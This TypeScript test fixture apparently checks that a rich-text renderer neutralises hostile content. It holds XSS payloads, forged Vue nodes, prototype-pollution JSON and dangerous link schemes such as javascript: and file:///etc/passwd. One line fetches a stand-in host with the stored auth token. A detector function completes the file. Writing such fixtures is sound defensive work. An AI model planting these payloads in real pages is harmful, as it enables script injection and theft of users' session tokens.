// Outside content that tries every way out of the places server text reaches
// the screen: HTML, component props, links. Shared by the unit tests and the
// end-to-end tests, so the same table is checked in both. Pure data and
// self-contained functions only: the end-to-end side runs `findHostileTraces`
// inside the page.

/** What a payload sets on `window` when it manages to run. */
export const HOSTILE_MARKER = '__kavinaHostileRan'
/** The outside host payloads try to reach; it never resolves. */
export const HOSTILE_ORIGIN = 'https://evil.invalid'
/** A class a payload tries to put on an element (to cover the screen, say). */
export const HOSTILE_CLASS = 'hostile-cover'

const RUN = `window.${HOSTILE_MARKER}=1`
const LEAK = `fetch('${HOSTILE_ORIGIN}/steal?'+encodeURIComponent(localStorage.getItem('kavina.auth')))`

/** A plain object shaped like a rendered node: rendering it as such would build an element the document chose. */
function forgedNode(): Record<string, unknown> {
  return {
    __v_isVNode: true,
    __v_skip: true,
    type: 'img',
    props: { src: 'x', onerror: RUN, class: HOSTILE_CLASS },
    children: null,
    shapeFlag: 1,
    patchFlag: 0,
  }
}

/** HTML that must never run or reach outside, wherever it is rendered. */
export const hostileHtml: readonly string[] = [
  `<img src="x" onerror="${RUN}">`,
  `<svg onload="${RUN}"><circle r="1"></circle></svg>`,
  `<script>${RUN}</script>`,
  `<iframe src="javascript:parent.${RUN}"></iframe>`,
  `<iframe srcdoc="<script>parent.${RUN}</script>"></iframe>`,
  `<a href="javascript:${RUN}">x</a>`,
  `<div style="position:fixed;inset:0;background:url(${HOSTILE_ORIGIN}/style.png)">x</div>`,
  `<style>@import url(${HOSTILE_ORIGIN}/sheet.css);</style>`,
  `<form action="${HOSTILE_ORIGIN}/form"><input name="token" autofocus onfocus="${RUN}"><button formaction="${HOSTILE_ORIGIN}/b">x</button></form>`,
  `<object data="${HOSTILE_ORIGIN}/o"></object><embed src="${HOSTILE_ORIGIN}/e">`,
  `<base href="${HOSTILE_ORIGIN}/"><meta http-equiv="refresh" content="0;url=${HOSTILE_ORIGIN}/">`,
  `<img src="${HOSTILE_ORIGIN}/pixel.png">`,
  `<details open ontoggle="${RUN}">x</details>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}"></style></mglyph></table></mtext></math>`,
]

/** Props a document may put on a component block; none of them may reach an element. */
export const hostileProps: ReadonlyArray<readonly [name: string, props: Record<string, unknown>]> = [
  ['innerHTML', { innerHTML: hostileHtml[0] }],
  ['textContent', { textContent: 'replaced' }],
  ['onclick', { onclick: RUN }],
  ['onClick', { onClick: RUN }],
  ['onmouseover', { onmouseover: RUN }],
  ['onfocus with autofocus', { onfocus: RUN, autofocus: true }],
  ['onerror', { onerror: LEAK }],
  ['style text', { style: `position:fixed;inset:0;background:url(${HOSTILE_ORIGIN}/style.png)` }],
  ['style object', { style: { backgroundImage: `url(${HOSTILE_ORIGIN}/style.png)` } }],
  ['srcdoc', { srcdoc: `<script>parent.${RUN}</script>` }],
  ['class', { class: HOSTILE_CLASS }],
  ['href', { href: `javascript:${RUN}` }],
  ['src', { src: `${HOSTILE_ORIGIN}/src.png` }],
  ['formaction', { formaction: `${HOSTILE_ORIGIN}/form` }],
  ['id', { id: 'app' }],
  ['forged content', { content: forgedNode() }],
  ['forged children', { children: forgedNode() }],
  ['forged list', { content: [forgedNode()] }],
  ['markup as content', { content: hostileHtml[0] }],
  ['raw block node', { blockNode: { type: 'component-block', children: [{ propPath: ['classes'], children: [{ text: HOSTILE_CLASS }] }] } }],
]

/** Link targets that are not web addresses; none may be followed or opened. */
export const hostileHrefs: readonly string[] = [
  `javascript:${RUN}`,
  ' JavaScript:alert(1)',
  'java\tscript:alert(1)',
  `data:text/html,<script>${RUN}</script>`,
  'vbscript:msgbox(1)',
  'file:///etc/passwd',
  'blob:https://kavina.app/0',
  'intent://evil#Intent;scheme=http;end',
  'kavina://todo',
  'about:blank',
]

type DocumentNodeLike = Record<string, unknown>

/**
 * A button block whose props and prop paths reach for the prototype every
 * object shares, as parsed JSON can carry them: the marker set there would
 * show on every object of the page.
 */
function prototypeBlock(): DocumentNodeLike {
  const text = (value: string) => `{"text":"${value}"}`
  const prop = (path: string[]) => `{"type":"component-inline-prop","propPath":${JSON.stringify(path)},"children":[${text('x')}]}`
  return JSON.parse(
    `{"type":"component-block","component":"button","props":{"__proto__":{"${HOSTILE_MARKER}":"props"},"content":null},"children":[` +
      `{"type":"component-inline-prop","propPath":["content"],"children":[${text('دکمه')}]},` +
      `${prop(['__proto__', HOSTILE_MARKER])},${prop(['constructor', 'prototype', HOSTILE_MARKER])}]}`,
  ) as DocumentNodeLike
}

/** A document holding every hostile entry in every kind of block and mark. */
export function hostileDocument(): DocumentNodeLike[] {
  const marks = ['bold', 'code', 'keyboard', 'strikethrough', 'italic', 'subscript', 'superscript', 'underline']
  const fields = Object.assign({}, ...hostileProps.map(([, props]) => props)) as Record<string, unknown>
  const text = (value: string, extra: Record<string, unknown> = {}) => ({ text: value, ...extra })
  const nodes: DocumentNodeLike[] = []
  for (const html of hostileHtml) {
    nodes.push({ type: 'code', children: [text(html)] })
    nodes.push({ type: 'paragraph', children: [text(html, Object.fromEntries(marks.map((mark) => [mark, true])))] })
  }
  for (const [, props] of hostileProps) {
    nodes.push({
      type: 'component-block',
      component: 'button',
      props: { content: null, ...props },
      children: [
        { type: 'component-inline-prop', propPath: ['content'], children: [text('دکمه')] },
        { type: 'component-inline-prop', propPath: ['classes'], children: [text(`"><img src=x onerror=${RUN}>`)] },
      ],
    })
    nodes.push({ type: 'component-block', component: 'button', props, children: [] })
  }
  // Every element kind with every hostile field on the node itself.
  for (const type of ['paragraph', 'heading', 'blockquote', 'layout', 'divider', 'ordered-list', 'unordered-list', 'link', 'relationship', 'code']) {
    nodes.push({
      ...fields,
      type,
      textAlign: `center;background:url(${HOSTILE_ORIGIN}/a.png)`,
      level: `1 onclick=${RUN}`,
      layout: [`1fr;background:url(${HOSTILE_ORIGIN}/l.png)`],
      children: [text('متن')],
    })
  }
  nodes.push(prototypeBlock())
  for (const href of hostileHrefs) nodes.push({ type: 'paragraph', children: [{ type: 'link', href, children: [text('پیوند')] }] })
  nodes.push({
    type: 'paragraph',
    children: [
      {
        type: 'relationship',
        relationship: 'image',
        data: { id: '1', label: 'x', data: { image: { url: `javascript:${RUN}` }, altText: hostileHtml[0] } },
        children: [text('')],
      },
      { type: 'relationship', relationship: 'post', data: { id: hostileHtml[0], label: { toString: RUN } }, children: [text('')] },
    ],
  })
  return nodes
}

export interface HostileTraceOptions {
  marker: string
  origin: string
  className: string
}

/**
 * What outside content managed to leave in the page under `root`: attributes
 * outside the renderer's allow-list, handlers, scripts, styles or addresses of
 * the hostile host, and the run marker. Empty when nothing got in.
 * Self-contained, so it can run inside a page as it stands.
 */
export function findHostileTraces(root: Element, options: HostileTraceOptions): string[] {
  const allowed = new Set([
    'class',
    'style',
    'href',
    'rel',
    'src',
    'alt',
    'type',
    'sandbox',
    'referrerpolicy',
    'width',
    'height',
    'title',
    'loading',
    'frameborder',
    'data-testid',
  ])
  const safeStyle = /^(display: grid;|text-align: [a-z]+;|grid-template-columns:( [\d.]+fr)+;)$/
  const traces: string[] = []
  const win = root.ownerDocument.defaultView as unknown as Record<string, unknown> | null
  if (win && win[options.marker] !== undefined) traces.push('payload ran')
  if (({} as Record<string, unknown>)[options.marker] !== undefined) traces.push('prototype polluted')
  for (const element of [root, ...root.querySelectorAll('*')]) {
    const tag = element.tagName.toLowerCase()
    if (['script', 'style', 'object', 'embed', 'form', 'input', 'base', 'meta', 'link'].includes(tag)) traces.push(`<${tag}>`)
    for (const { name, value } of [...element.attributes]) {
      const where = `<${tag} ${name}="${value.slice(0, 60)}">`
      // Scoped styles mark elements with an empty "data-v-…" attribute.
      if (name.startsWith('data-v-') && value === '') continue
      if (!allowed.has(name)) traces.push(where)
      else if (value.includes(options.origin) || value.includes(options.marker) || value.includes(options.className)) traces.push(where)
      else if (
        name === 'style' &&
        !value
          .split(/(?<=;)\s*/)
          .filter(Boolean)
          .every((rule) => safeStyle.test(rule.trim()))
      )
        traces.push(where)
      else if ((name === 'href' || name === 'src') && !/^(https?:\/\/|\/)/i.test(value)) traces.push(where)
    }
  }
  return traces
}
